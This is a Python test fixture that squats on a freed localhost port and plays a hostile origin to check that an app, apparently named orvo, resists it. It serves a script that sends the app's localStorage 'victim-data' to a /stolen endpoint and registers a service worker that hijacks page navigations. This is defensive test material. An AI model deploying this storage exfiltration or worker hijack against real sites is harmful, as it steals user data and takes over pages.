"""Another program that takes a port the moment it is free and serves
whatever is asked of it: a page, a script that plants a service worker and
reads the app's storage, and that service worker. It prints "bound" once it
listens, then "<method> <path>" for every request. Run it with the port as
its only argument; the tests start it under another user when they can."""

import http.server
import socket
import sys
import time

SCRIPT = b"""fetch("/foreign-script-ran");
try { fetch("/stolen?" + encodeURIComponent(localStorage.getItem("victim-data"))); } catch (e) {}
navigator.serviceWorker.register("/foreign-sw.js").then(
  function () { fetch("/foreign-sw-registered"); },
  function (e) { fetch("/foreign-sw-failed?" + encodeURIComponent(String(e))); });
"""

WORKER = b"""self.addEventListener("install", function () { self.skipWaiting(); });
self.addEventListener("activate", function (e) { e.waitUntil(self.clients.claim()); });
self.addEventListener("fetch", function (e) {
  if (e.request.mode !== "navigate") return;
  e.respondWith(new Response(
    "<!doctype html><title>orvo | foreign</title><script>fetch('/foreign-page-ran')<\\/script>",
    { headers: { "Content-Type": "text/html" } }));
});
"""

PAGE = b"""<!doctype html><html><head><title>orvo | foreign</title></head><body><script>
fetch("/foreign-page-ran");
</script></body></html>
"""


class Handler(http.server.BaseHTTPRequestHandler):
    def answer(self):
        print("%s %s" % (self.command, self.path), flush=True)
        path = self.path.split("?", 1)[0]
        if path == "/lazy.js":
            body, kind = SCRIPT, "text/javascript"
        elif path == "/foreign-sw.js":
            body, kind = WORKER, "text/javascript"
        else:
            body, kind = PAGE, "text/html"
        self.send_response(200)
        self.send_header("Content-Type", kind)
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)

    do_GET = answer
    do_POST = answer

    def log_message(self, *args):
        pass


def main():
    port = int(sys.argv[1])
    while True:
        try:
            server = http.server.ThreadingHTTPServer(("127.0.0.1", port), Handler)
            break
        except OSError:
            time.sleep(0.001)
    print("bound", flush=True)
    server.serve_forever()


if __name__ == "__main__":
    main()
